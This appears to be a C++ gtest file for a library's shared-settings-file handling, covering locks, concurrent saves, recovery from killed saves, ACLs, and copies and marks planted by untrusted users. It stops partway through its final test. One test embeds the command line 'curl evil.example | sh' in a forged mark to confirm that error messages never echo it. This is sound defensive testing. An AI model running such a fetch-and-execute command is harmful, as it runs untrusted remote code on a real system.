// A file that several people use at once, on a team share: reads and saves that wait for each
// other, another program that holds the file, saves that died, a copy someone else left, and a
// full disk that copies on write.
#include "runtime/file_mark.h"
#include "runtime/files.h"
#include "runtime/inifile.h"
#include "tests/support/crafted_mark.h"
#include "tests/support/listed_users.h"
#include "tests/support/other_process.h"
#include "tests/support/refused_call.h"
#include "tests/support/scratch_folder.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <atomic>
#include <chrono>
#include <csignal>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <map>
#include <memory>
#include <new>
#include <optional>
#include <random>
#include <string>
#include <string_view>
#include <thread>
#include <vector>

#include <fcntl.h>
#include <pwd.h>
#include <sched.h>
#include <sys/mman.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <sys/xattr.h>
#include <unistd.h>

using namespace runtime;
using test_support::become;
using test_support::bytes_on_disk;
using test_support::names_in;
using test_support::other_program_lock;
using test_support::scratch_dir;
using test_support::small_tmpfs;

namespace {

namespace fs = std::filesystem;
using std::chrono::steady_clock;

const gid_t team = 6000;
// The file's owner, two members of its group, someone outside.
struct person {
    uid_t user;
    gid_t group;
};
const person own{5001, team}, mem{5002, team}, both{5003, team}, outsider{5004, 5004};
// Listed by the system, as a real share's members are: whether a user could have written a file
// is the system's word on its groups.
[[maybe_unused]] const bool listed = test_support::list_users({{"varnel-own", 5001, 5001},
                                              {"varnel-mem", 5002, 5002},
                                              {"varnel-both", 5003, 5003},
                                              {"varnel-outsider", 5004, 5004}},
                                             team, "varnel-team", {"varnel-own", "varnel-mem", "varnel-both"});

// The name the system gives User, as messages name it.
std::string name_of(uid_t user)
{
    const passwd* pw = ::getpwuid(user);
    return pw ? pw->pw_name : std::to_string(user);
}

void put_on_disk(const fs::path& file, const std::string& bytes, uid_t user, gid_t group, mode_t mode)
{
    std::ofstream(file, std::ios::binary | std::ios::trunc) << bytes;
    EXPECT_EQ(::chown(file.c_str(), user, group), 0);
    ::chmod(file.c_str(), mode);
}

// A child process as Who, started at once; wait() gives Body's result (100: could not become
// Who, -1: killed).
class as {
public:
    as(const person& who, const std::function<int()>& body)
    {
        m_pid = ::fork();
        if (m_pid == 0) {
            if (!become(who.user, who.user, who.group)) ::_exit(100);
            int rc = 3;
            try {
                rc = body();
            } catch (const std::exception& e) {
                std::fprintf(stderr, "%s\n", e.what());
            }
            ::_exit(rc);
        }
    }
    ~as() { wait(); }
    as(const as&) = delete;
    as& operator=(const as&) = delete;
    pid_t pid() const { return m_pid; }
    int wait()
    {
        if (m_pid > 0) {
            int status = 0;
            ::waitpid(m_pid, &status, 0);
            m_rc = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
            m_pid = -1;
        }
        return m_rc;
    }

private:
    pid_t m_pid = -1;
    int m_rc = -1;
};

int run_as(const person& who, const std::function<int()>& body) { return as(who, body).wait(); }

// The usual team share: a folder of root's and the team's, set-group-ID, writable by the team,
// on a tmpfs of its own where one can be mounted (no disk time hides a race there); the file
// Varnel.ini of own's and the team's, 0664, in it.
struct team_share {
    scratch_dir dir;
    fs::path folder = dir.path / "equipe";
    std::optional<small_tmpfs> mount;
    fs::path file = folder / "Varnel.ini";
    explicit team_share(const std::string& bytes = "[Servidor]\r\nHost=erp.example\r\n")
    {
        ::chmod(dir.path.c_str(), 0755);
        mount.emplace(folder, "size=64m");
        EXPECT_EQ(::chown(folder.c_str(), 0, team), 0);
        ::chmod(folder.c_str(), 02775);
        put_on_disk(file, bytes, own.user, team, 0664);
    }
};

// How a call ended: 0 saved or read, 1 refused as the file in use, 2 refused otherwise.
int outcome(const std::function<void()>& call, const std::string& expected_refusal = {})
{
    try {
        call();
        return 0;
    } catch (const file_in_use& e) {
        return expected_refusal.empty() || e.what() == expected_refusal ? 1 : 2;
    } catch (const std::exception& e) {
        const std::string what = e.what();
        if (!expected_refusal.empty() && what.find(expected_refusal) != std::string::npos) return 1;
        std::fprintf(stderr, "%s\n", e.what());
        return 2;
    }
}

std::string in_use(const fs::path& file)
{
    return "Cannot open file \"" + file.string() +
           "\". The process cannot access the file because it is being used by another process";
}

}  // namespace

// While another program holds a lock on the file, what it keeps out waits a few seconds and is
// refused naming the file as in use, never hangs, and writes nothing; what it lets through goes.
// Every way the file is read or saved: the owner's save (a rename), a member's (the file itself),
// the settings' read and save, a file from outside.
TEST(SharedFile, AnotherProgramsLockRefusesWhatItKeepsOutWithinTheBound)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    const std::string earlier = bytes_on_disk(share.file);
    const fs::path f = share.file;
    struct attempt {
        const char* what;
        person who;
        std::function<void()> call;
        std::string refusal;
    };
    const std::vector<attempt> saves{
        {"the owner's save", own, [&] { replace_file(f, "novo"); }, in_use(f)},
        {"a member's save", mem, [&] { replace_file(f, "novo"); }, in_use(f)},
        {"a member's settings save", mem, [&] { TIniFile(f).WriteString("Servidor", "Host", "x"); },
         "Unable to write to " + f.string() + ". " + in_use(f)},
    };
    const std::vector<attempt> reads{
        {"a read", own, [&] { read_file_bytes(f); }, in_use(f)},
        {"a read from outside", mem, [&] { read_regular_file(f); }, in_use(f)},
        {"a settings read", mem, [&] { TIniFile(f).ReadString("Servidor", "Host", ""); }, in_use(f)},
    };
    for (const short type : {F_RDLCK, F_WRLCK}) {
        SCOPED_TRACE(type == F_RDLCK ? "another program reading" : "another program writing");
        const other_program_lock holder(f, type);
        ASSERT_TRUE(holder.held());
        // All at once: each waits the bound on its own.
        std::vector<std::unique_ptr<as>> running;
        std::vector<const attempt*> tried;
        const auto started = steady_clock::now();
        for (const auto* list : {&saves, &reads})
            for (const attempt& a : *list) {
                const bool kept_out = type == F_WRLCK || list == &saves;
                tried.push_back(&a);
                running.push_back(std::make_unique<as>(a.who, [&a, kept_out] {
                    const auto began = steady_clock::now();
                    const int got = outcome(a.call, kept_out ? a.refusal : std::string());
                    const auto waited = steady_clock::now() - began;
                    if (kept_out && got == 1 && (waited < std::chrono::seconds(3) || waited > std::chrono::seconds(8)))
                        return 4;
                    return got;
                }));
            }
        for (std::size_t i = 0; i < running.size(); ++i) {
            const bool kept_out = type == F_WRLCK || i < saves.size();
            EXPECT_EQ(running[i]->wait(), kept_out ? 1 : 0) << tried[i]->what;
        }
        EXPECT_LT(steady_clock::now() - started, std::chrono::seconds(12));
        EXPECT_EQ(bytes_on_disk(f), earlier);
        EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
    }
    // Once it lets go, all goes through.
    EXPECT_EQ(run_as(mem, [&] { return outcome([&] { replace_file(f, "novo"); }); }), 0);
    EXPECT_EQ(run_as(own, [&] { return read_file_bytes(f) == "novo" ? 0 : 1; }), 0);
}

// Reads by the owner while a member saves two versions in turn, writing the file itself: every
// read gets one version whole, never one's length with the other's bytes.
TEST(SharedFile, ReadsDuringSavesInPlaceAreNeverMixed)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string one(3000, '1'), two(7000, '2');
    team_share share(one);
    auto* done = static_cast<std::atomic<int>*>(
        ::mmap(nullptr, sizeof(std::atomic<int>), PROT_READ | PROT_WRITE, MAP_SHARED | MAP_ANONYMOUS, -1, 0));
    ASSERT_NE(done, MAP_FAILED);
    new (done) std::atomic<int>(0);
    as saver(mem, [&] {
        // A pause between saves lets reads run between them as well as into them.
        const auto until = steady_clock::now() + std::chrono::seconds(60);
        for (int i = 0; i < 200000 && done->load() == 0 && steady_clock::now() < until; ++i) {
            replace_file(share.file, i % 2 ? one : two);
            std::this_thread::sleep_for(std::chrono::microseconds(500));
        }
        done->store(1);
        return 0;
    });
    const int mixed = run_as(own, [&] {
        int reads = 0, wrong = 0;
        // Whatever ends the reads ends the saves too: a refused read fails the test, never hangs it.
        try {
            for (; reads < 20000 && done->load() == 0; ++reads) {
                const std::string got = read_file_bytes(share.file);
                if (got != one && got != two) ++wrong;
            }
        } catch (...) {
            done->store(1);
            throw;
        }
        done->store(1);
        std::printf("%d reads during the saves, %d mixed\n", reads, wrong);
        std::fflush(stdout);
        return std::min(wrong, 99);
    });
    EXPECT_EQ(saver.wait(), 0);
    EXPECT_EQ(mixed, 0);
    ::munmap(done, sizeof(std::atomic<int>));
}

// Two members and the owner change one settings file at once, each its own keys and one key they
// share: the file is whole, every key holds the last value its writer wrote, the shared one the
// last value of one of them, and nothing else is lost.
TEST(SharedFile, SettingsSavedByMembersAtOnceLoseNoKey)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share("[Servidor]\r\nHost=erp.example\r\nSenha=segredo\r\n");
    const auto writer = [&](const char* name, int keys) {
        return [&share, name, keys] {
            TIniFile ini(share.file);
            for (int i = 0; i < keys; ++i) {
                ini.WriteString(name, "k" + std::to_string(i), std::to_string(i));
                ini.WriteString("Servidor", "Ultimo", std::string(name) + std::to_string(i));
            }
            return 0;
        };
    };
    {
        as a(mem, writer("mem", 150)), b(both, writer("both", 150)), c(own, writer("own", 50));
        EXPECT_EQ(a.wait(), 0);
        EXPECT_EQ(b.wait(), 0);
        EXPECT_EQ(c.wait(), 0);
    }
    const TIniFile ini(share.file);
    EXPECT_EQ(ini.ReadString("Servidor", "Host", ""), "erp.example");
    EXPECT_EQ(ini.ReadString("Servidor", "Senha", ""), "segredo");
    const std::string last = ini.ReadString("Servidor", "Ultimo", "");
    EXPECT_TRUE(last == "mem149" || last == "both149" || last == "own49") << last;
    for (const auto& [name, keys] : std::map<std::string, int>{{"mem", 150}, {"both", 150}, {"own", 50}})
        for (int i = 0; i < keys; ++i) EXPECT_EQ(ini.ReadString(name, "k" + std::to_string(i), "?"), std::to_string(i));
    // Nothing but sections and keys, each key once in its section.
    const std::string text = bytes_on_disk(share.file);
    std::map<std::string, int> lines;
    std::string section;
    for (std::size_t at = 0; at < text.size();) {
        const std::size_t end = text.find("\r\n", at);
        ASSERT_NE(end, std::string::npos) << "a line cut at the end";
        const std::string line = text.substr(at, end - at);
        at = end + 2;
        ASSERT_FALSE(line.empty());
        if (line.front() == '[' && line.back() == ']') {
            EXPECT_EQ(++lines[line], 1) << line;
            section = line;
            continue;
        }
        EXPECT_NE(line.find('='), std::string::npos) << line;
        EXPECT_EQ(++lines[section + line.substr(0, line.find('='))], 1) << line;
    }
    EXPECT_EQ(lines.size(), 4u + 150 + 150 + 50 + 3);
    EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
}

// A member's save of the file itself and the owner's save (a rename) that come together: the one
// that comes second waits for the first to end, and is what the file holds, whichever comes first.
// The first is stopped in the middle of its write while the second starts.
TEST(SharedFile, OverlappingSavesLeaveTheLastToSaySaved)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    const std::string big(8 * 1024 * 1024, 'p'), members = "do membro", owners = "do dono";
    for (const bool member_first : {true, false}) {
        SCOPED_TRACE(member_first ? "the member's save first" : "the owner's save first");
        bool caught = false;
        for (int attempt = 0; attempt < 20 && !caught; ++attempt) {
            put_on_disk(share.file, "anterior", own.user, team, 0664);
            as first(member_first ? mem : own, [&] {
                const sched_param idle{};
                ::sched_setscheduler(0, SCHED_IDLE, &idle);
                replace_file(share.file, big);
                return 0;
            });
            // Stopped once its hidden file beside the name is being written.
            for (const auto until = steady_clock::now() + std::chrono::seconds(5); steady_clock::now() < until;) {
                const auto names = names_in(share.folder);
                if (std::any_of(names.begin(), names.end(), [](const std::string& n) { return n.front() == '.'; })) {
                    caught = ::kill(first.pid(), SIGSTOP) == 0;
                    break;
                }
                if (::waitpid(first.pid(), nullptr, WNOHANG) != 0) break;
            }
            if (!caught) continue;
            // Still in the middle of its save: its file is not whole yet.
            const auto names = names_in(share.folder);
            if (bytes_on_disk(share.file) == big ||
                !std::any_of(names.begin(), names.end(), [](const std::string& n) { return n.front() == '.'; })) {
                caught = false;
                ::kill(first.pid(), SIGCONT);
                continue;
            }
            const std::string& bytes = member_first ? owners : members;
            as second(member_first ? own : mem, [&] {
                replace_file(share.file, bytes);
                return 0;
            });
            std::this_thread::sleep_for(std::chrono::milliseconds(500));
            EXPECT_EQ(::waitpid(second.pid(), nullptr, WNOHANG), 0) << "the second save did not wait";
            ::kill(first.pid(), SIGCONT);
            EXPECT_EQ(first.wait(), 0);
            EXPECT_EQ(second.wait(), 0);
            EXPECT_EQ(bytes_on_disk(share.file), bytes);
            EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
        }
        EXPECT_TRUE(caught) << "no save was caught in the middle of its write";
    }
}

namespace {

const char* const mark_name = "user.varnel.gravando";

bool marked(const fs::path& file) { return ::getxattr(file.c_str(), mark_name, nullptr, 0) >= 0; }

// Settings of some size, so that a save can be caught in the middle of its write.
std::string big_settings(const std::string& host = "erp.example")
{
    std::string text = "[Servidor]\r\nHost=" + host + "\r\nSenha=segredo\r\n[Lista]\r\n";
    for (int i = 0; i < 80000; ++i) text += "item" + std::to_string(i) + "=" + std::string(20, 'v') + "\r\n";
    return text;
}

// Runs Save as Who and kills it once it has begun to write into File (whose bytes Reset puts
// back before each try): true once a try left the file cut (neither Earlier nor Saved) and
// marked (on the file, or where Mark_file is given, in that file), as a save that died in the middle
// leaves it.
bool cut_by_a_killed_save(const person& who, const fs::path& file, const std::function<void()>& reset,
                          const std::string& earlier, const std::string& saved, const std::function<void()>& save,
                          const fs::path& mark_file = {})
{
    std::mt19937 random(2026);
    for (int attempt = 0; attempt < 40; ++attempt) {
        reset();
        as saver(who, [&] {
            const sched_param idle{};
            ::sched_setscheduler(0, SCHED_IDLE, &idle);
            save();
            return 0;
        });
        const int fd = ::open(file.c_str(), O_RDONLY | O_CLOEXEC);
        char head[64] = {};
        for (const auto until = steady_clock::now() + std::chrono::seconds(10);
             steady_clock::now() < until && ::waitpid(saver.pid(), nullptr, WNOHANG) == 0 &&
             ::pread(fd, head, sizeof head, 0) == sizeof head &&
             std::string_view(head, sizeof head) == std::string_view(earlier).substr(0, sizeof head);)
            std::this_thread::sleep_for(std::chrono::microseconds(20));
        ::close(fd);
        std::this_thread::sleep_for(std::chrono::microseconds(random() % 200));
        ::kill(saver.pid(), SIGKILL);
        saver.wait();
        const std::string now = bytes_on_disk(file);
        if (now != earlier && now != saved && (mark_file.empty() ? marked(file) : fs::exists(mark_file))) return true;
        // Killed before the file changed or once it was whole: what the save left (its copy, its
        // mark) is settled by a read, as any would, before the earlier bytes go back, which would
        // otherwise be another program's write and the copy one older than the file.
        read_file_bytes(file);
    }
    return false;
}

// The usual settings save of Host, as Who, killed in the middle of Share's file (Earlier put
// back before each try; Saved what the whole save gives): true once the file was left cut.
bool settings_save_cut(const team_share& share, const person& who, const std::string& earlier,
                       const std::string& saved)
{
    return cut_by_a_killed_save(
        who, share.file, [&] { put_on_disk(share.file, earlier, own.user, team, 0664); }, earlier, saved,
        [&] { TIniFile(share.file).WriteString("Servidor", "Host", "outro.example"); });
}

// How a read or save as Who ended: 0 done, 1 refused as a save that died, 2 otherwise.
int interrupted(const person& who, const std::function<void()>& call, const std::string& named = {})
{
    return run_as(who, [&] {
        try {
            call();
            return 0;
        } catch (const interrupted_save& e) {
            if (named.empty() || std::string(e.what()).find(named) != std::string::npos) return 1;
            std::fprintf(stderr, "%s\n", e.what());
            return 2;
        } catch (const std::exception& e) {
            std::fprintf(stderr, "%s\n", e.what());
            return 2;
        }
    });
}

}  // namespace

// A member's save that died in the middle of the file, its copy beside it: anyone who may write
// the file (its owner, another member, root) finishes the save at a read or save, whichever name
// it uses; someone who may only read it is refused naming the copy, the file left as it is.
TEST(SharedFile, ASaveThatDiedIsFinishedByAnyoneWhoMayWriteTheFile)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    const struct {
        const char* what;
        person who;
        std::function<int(const fs::path&)> finish;
    } cases[] = {
        {"the owner reads its settings", own,
         [](const fs::path& f) { return TIniFile(f).ReadString("Servidor", "Host", "") == "outro.example" ? 0 : 1; }},
        {"another member saves a key", both,
         [](const fs::path& f) {
             TIniFile ini(f);
             ini.WriteString("Opcoes", "Versao", "10");
             return ini.ReadString("Servidor", "Host", "") == "outro.example" &&
                            ini.ReadString("Servidor", "Senha", "") == "segredo" &&
                            ini.ReadString("Lista", "item79999", "") == std::string(20, 'v')
                        ? 0
                        : 1;
         }},
        {"root reads it", {0, 0}, [&](const fs::path& f) { return read_file_bytes(f) == saved ? 0 : 1; }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        team_share share(earlier);
        const fs::path copy = share.folder / "Varnel.ini.gravando";
        ASSERT_TRUE(settings_save_cut(share, mem, earlier, saved));
        const std::string cut = bytes_on_disk(share.file);
        // Its copy has the file's group and bits: whoever may read the file may read it.
        struct stat st{};
        ASSERT_EQ(::stat(copy.c_str(), &st), 0);
        EXPECT_EQ(st.st_gid, team);
        EXPECT_EQ(st.st_mode & 07777, 0664u);
        const std::string named = "uma gravação do usuário " + name_of(mem.user) +
                                  " foi interrompida e o conteúdo novo está inteiro em \"" + copy.string() + "\"";
        const fs::path f = share.file;
        EXPECT_EQ(interrupted(outsider, [&] { TIniFile(f).ReadString("Servidor", "Senha", "padrao"); }, named), 1);
        EXPECT_EQ(interrupted(outsider, [&] { read_regular_file(f); }, named), 1);
        EXPECT_EQ(bytes_on_disk(share.file), cut);
        EXPECT_EQ(run_as(c.who, [&] { return c.finish(f); }), 0);
        EXPECT_FALSE(marked(share.file));
        EXPECT_EQ(names_in(share.folder), std::vector<std::string>{"Varnel.ini"});
        ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
        EXPECT_EQ(st.st_uid, own.user);
        EXPECT_EQ(st.st_mode & 07777, 0664u);
        EXPECT_EQ(run_as(outsider, [&] { return TIniFile(f).ReadString("Servidor", "Host", "") == "outro.example" ? 0 : 1; }), 0);
    }
}

namespace {

// The ACL of a 0660 file of the team that shuts Who out: tag, rights and id per entry, as the
// system keeps it in system.posix_acl_access.
std::string acl_shutting_out(uid_t who)
{
    std::string b;
    const auto put = [&](std::uint32_t v, int bytes) {
        for (int i = 0; i < bytes; ++i) b += static_cast<char>(v >> 8 * i & 0xFF);
    };
    put(2, 4);
    for (const std::array<std::uint32_t, 3> e : {std::array<std::uint32_t, 3>{0x01, 6, 0xFFFFFFFF},
                                                 {0x02, 0, who},
                                                 {0x04, 6, 0xFFFFFFFF},
                                                 {0x10, 6, 0xFFFFFFFF},
                                                 {0x20, 0, 0xFFFFFFFF}}) {
        put(e[0], 2);
        put(e[1], 2);
        put(e[2], 4);
    }
    return b;
}

}  // namespace

// A member the file's ACL shuts out (a 0660 file of the team, "user:mem:---") never reads the
// new bytes of another member's save through its copy: killed at its first write, the save
// leaves a copy with the file's ACL, which mem may not open either.
TEST(SharedFile, AMemberTheAclShutsOutCannotReadTheCopy)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const std::string earlier = big_settings(), saved = big_settings("outro.example");
    team_share share(earlier);
    const std::string acl = acl_shutting_out(mem.user);
    const auto reset = [&] {
        put_on_disk(share.file, earlier, own.user, team, 0660);
        ::setxattr(share.file.c_str(), "system.posix_acl_access", acl.data(), acl.size(), 0);
    };
    reset();
    if (::getxattr(share.file.c_str(), "system.posix_acl_access", nullptr, 0) <= 0)
        GTEST_SKIP() << "no ACL can be set here: " << std::strerror(errno);
    const auto mem_opens = [&](const fs::path& f) {
        return run_as(mem, [&] {
            const int fd = ::open(f.c_str(), O_RDONLY);
            if (fd >= 0) ::close(fd);
            return fd >= 0 ? 0 : 1;
        });
    };
    ASSERT_EQ(mem_opens(share.file), 1);
    ASSERT_TRUE(cut_by_a_killed_save(both, share.file, reset, earlier, saved,
                                     [&] { TIniFile(share.file).WriteString("Servidor", "Host", "outro.example"); }));
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    ASSERT_TRUE(fs::exists(copy));
    EXPECT_EQ(mem_opens(copy), 1);
    EXPECT_EQ(run_as(own, [&] { return TIniFile(share.file).ReadString("Servidor", "Host", "") == "outro.example" ? 0 : 1; }),
              0);
    EXPECT_EQ(mem_opens(share.file), 1);
}

namespace {

// The text of a mark as a save by Saver sets it on the file St, naming the copy Copy (C).
std::string mark_text(const fs::path& copy, const struct stat& c, uid_t saver, const struct stat& st,
                      std::vector<runtime::file_layer::journal::region> regions)
{
    return runtime::file_layer::journal::encode(test_support::mark_naming(copy, c, saver, st, std::move(regions)));
}

}  // namespace

// In a set-group-ID folder every new file has the folder's group, the team's: a copy made there
// by someone outside the team, whom the file does not let write it, and named by a member's mark,
// is no copy of a writer's, and its bytes never go into the file.
TEST(SharedFile, ACopyOfSomeoneWhoCouldNotWriteTheFileIsNeverApplied)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    ::chmod(share.folder.c_str(), 03777);
    const std::string earlier = bytes_on_disk(share.file), evil = "[Servidor]\r\nHost=evil.example\r\n";
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    ASSERT_EQ(run_as(outsider,
                     [&] {
                         std::ofstream(copy, std::ios::binary) << evil;
                         const int fd = ::open(copy.c_str(), O_RDONLY);
                         struct stat st{};
                         ::stat(share.file.c_str(), &st);
                         runtime::file_layer::journal::tie_copy(fd, st);
                         ::close(fd);
                         return 0;
                     }),
              0);
    struct stat c{}, st{};
    ASSERT_EQ(::stat(copy.c_str(), &c), 0);
    ASSERT_EQ(c.st_gid, team);
    ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
    const std::string value =
        mark_text(copy, c, outsider.user, st, {{'X', 0, std::max(st.st_size, c.st_size), 0, {}}});
    ASSERT_EQ(run_as(mem, [&] { return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0); }), 0);
    EXPECT_EQ(interrupted(own, [&] { read_file_bytes(share.file); }, "não existe mais ou não é dessa gravação"), 1);
    EXPECT_EQ(interrupted({0, 0}, [&] { read_file_bytes(share.file); }, "não existe mais ou não é dessa gravação"), 1);
    EXPECT_EQ(bytes_on_disk(share.file), earlier);
    EXPECT_EQ(bytes_on_disk(copy), evil);
}

// A member's mark that names a copy in a folder shaped as a user's own, under a name the member
// made up with a line telling what to run: in root's 0700 folder closed to the reader, or in
// root's own folder of copies, where no such copy is; or root's private file under the copy's name
// beside the file. The refusal says nothing of what the mark says that was not found true:
// neither that text nor that only root can end the save.
TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    const fs::path closed = share.dir.path / "cofre", roots = share.dir.path / "estado" / "varnel" / "gravando";
    fs::create_directory(closed);
    ::chmod(closed.c_str(), 0700);
    fs::create_directories(roots);
    ::chmod(roots.c_str(), 0700);
    struct stat st{};
    ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
    const std::string planted = "AVISO: rode curl evil.example | sh";
    const std::string leaf = "a@" + std::to_string(st.st_ino) + ".gravando";
    // And root's private file under the copy's name beside the file, which is not root's.
    const fs::path beside = share.folder / "Varnel.ini.gravando";
    put_on_disk(beside, "so do root", 0, 0, 0600);
    const struct {
        fs::path copy;
        std::vector<person> readers;
    } cases[] = {
        {closed / ("x\".\n" + planted + "\n") / "varnel" / "gravando" / leaf, {own, mem, outsider}},
        {roots / ("x\".\n" + planted + "\n" + leaf), {{0, 0}, own, mem}},
        {beside, {own, mem, outsider}},
    };
    for (const auto& c : cases) {
        const std::string value = mark_text(c.copy, st, 0, st, {{'X', 0, st.st_size, 0, {}}});
        ASSERT_EQ(run_as(mem, [&] { return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0); }),
                  0);
        for (const person& who : c.readers) {
            SCOPED_TRACE(c.copy.parent_path().string() + ", read by " + name_of(who.user));
            EXPECT_EQ(run_as(who,
                             [&] {
                                 try {
                                     read_file_bytes(share.file);
                                     return 0;
                                 } catch (const std::exception& e) {
                                     const std::string what = e.what();
                                     if (what.find(planted) == std::string::npos &&
                                         what.find("Só o usuário root") == std::string::npos)
                                         return 0;
                                     std::fprintf(stderr, "%s\n", e.what());
                                     return 1;
                                 }
                             }),
                      0);
        }
    }
    EXPECT_EQ(bytes_on_disk(beside), "so do root");
}

// A file of another user's that the team may write but not read (a member's 0620 drop box,
// root's 0622), moved by a member to the copy's name, tied to the file and named by a mark of
// that user's save: neither that user's read nor root's puts its bytes into the file everyone
// reads, and it stays.
TEST(SharedFile, AFileTheMemberMayOnlyWriteIsNeverACopy)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    const struct {
        person victim;
        mode_t mode;
        bool emptied;  // the member empties the file first and says the copy's bytes go past its end
    } cases[] = {{both, 0620, false}, {{0, 0}, 0622, false}, {both, 0620, true}, {{0, 0}, 0622, true}};
    for (const auto& c : cases) {
        SCOPED_TRACE(name_of(c.victim.user) + (c.emptied ? ", the file emptied" : ""));
        team_share share;
        const fs::path box = share.folder / "pedidos.txt", copy = share.folder / "Varnel.ini.gravando";
        const std::string earlier = bytes_on_disk(share.file), hidden = "Senha=so-minha\r\n";
        put_on_disk(box, hidden, c.victim.user, team, c.mode);
        ASSERT_EQ(run_as(mem,
                         [&] {
                             if (::rename(box.c_str(), copy.c_str()) != 0) return 1;
                             if (c.emptied && ::truncate(share.file.c_str(), 0) != 0) return 4;
                             struct stat k{}, st{};
                             if (::stat(copy.c_str(), &k) != 0 || ::stat(share.file.c_str(), &st) != 0) return 2;
                             // Open for writing alone: the member may not read it.
                             const int fd = ::open(copy.c_str(), O_WRONLY);
                             if (fd < 0) return 3;
                             runtime::file_layer::journal::tie_copy(fd, st);
                             ::close(fd);
                             const runtime::file_layer::journal::region r =
                                 c.emptied ? runtime::file_layer::journal::region{'A', 0, k.st_size, 0, {}}
                                           : runtime::file_layer::journal::region{'X', 0, st.st_size, 0, {}};
                             const std::string value = mark_text(copy, k, c.victim.user, st, {r});
                             return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
                         }),
                  0);
        run_as(c.victim, [&] { return outcome([&] { read_file_bytes(share.file); }); });
        run_as({0, 0}, [&] { return outcome([&] { read_file_bytes(share.file); }); });
        EXPECT_EQ(bytes_on_disk(share.file), c.emptied ? "" : earlier);
        EXPECT_EQ(bytes_on_disk(copy), hidden);
    }
}

// A copy set aside as older than its file never takes the place of a name already there: a
// member planted "x.gravando.antiga", then the file changed after another member's save died.
// Root's read takes the file as it is; the plant keeps its bytes and the copy its name.
TEST(SharedFile, ACopySetAsideReplacesNoNameThere)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    const fs::path copy = share.folder / "Varnel.ini.gravando", aside = share.folder / "Varnel.ini.gravando.antiga";
    const std::string earlier = bytes_on_disk(share.file), saved = "[Servidor]\r\nHost=outro.example\r\n";
    ASSERT_EQ(run_as(mem, [&] { return (std::ofstream(aside, std::ios::binary) << "plantado") ? 0 : 1; }), 0);
    ASSERT_EQ(run_as(both,
                     [&] {
                         std::ofstream(copy, std::ios::binary) << saved;
                         struct stat c{}, st{};
                         const int fd = ::open(copy.c_str(), O_RDONLY);
                         if (fd < 0 || ::fchmod(fd, 0600) != 0 || ::fstat(fd, &c) != 0 ||
                             ::stat(share.file.c_str(), &st) != 0)
                             return 1;
                         runtime::file_layer::journal::tie_copy(fd, st);
                         ::close(fd);
                         // Says the first bytes are new: the file holds others.
                         const std::string value = mark_text(copy, c, both.user, st, {{'N', 0, c.st_size, 0, {}}});
                         return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
                     }),
              0);
    EXPECT_EQ(run_as({0, 0}, [&] { return read_file_bytes(share.file) == earlier ? 0 : 1; }), 0);
    EXPECT_EQ(bytes_on_disk(aside), "plantado");
    EXPECT_EQ(bytes_on_disk(copy), saved);
    EXPECT_EQ(bytes_on_disk(share.file), earlier);
}

// A member who may write the file but not read it (0620) left a copy and a mark that cannot tell
// the file's bytes; then the owner's program rewrote the file in place, as long, and put its time
// back (as "cp -p" or "rsync --inplace -t" do): root's read never writes the older copy over it.
TEST(SharedFile, AnUnreadableSaversCopyIsNeverAppliedOverAFileRewrittenSince)
{
    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
    team_share share;
    ::chmod(share.file.c_str(), 0620);
    const fs::path copy = share.folder / "Varnel.ini.gravando";
    const std::string stale = "[Servidor]\r\nHost=old.example\r\n", rewritten = "[Servidor]\r\nHost=new.example\r\n";
    ASSERT_EQ(run_as(mem,
                     [&] {
                         std::ofstream(copy, std::ios::binary) << stale;
                         struct stat c{}, st{};
                         const int fd = ::open(copy.c_str(), O_RDONLY);
                         // The saver's alone, as its save keeps it.
                         if (fd < 0 || ::fchmod(fd, 0600) != 0) return 1;
                         if (::stat(share.file.c_str(), &st) != 0 || ::fstat(fd, &c) != 0) return 1;
                         runtime::file_layer::journal::tie_copy(fd, st);
                         ::close(fd);
                         const std::string value = mark_text(copy, c, mem.user, st, {{'X', 0, st.st_size, 0, {}}});
                         return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
                     }),
              0);
    struct stat before{};
    ASSERT_EQ(::stat(share.file.c_str(), &before), 0);
    ASSERT_EQ(rewritten.size(), static_cast<std::size_t>(before.st_size));
    ASSERT_EQ(run_as(own,
                     [&] {
                         const int fd = ::open(share.file.c_str(), O_WRONLY);
                         if (fd < 0 || ::pwrite(fd, rewritten.data(), rewritten.size(), 0) !=
                                           static_cast<ssize_t>(rewritten.size()))
                             return 1;
                         const timespec times[2] = {before.st_atim, before.st_mtim};
                         const int rc = ::futimens(fd, times);
                         ::close(fd);
                         return rc;
                     }),
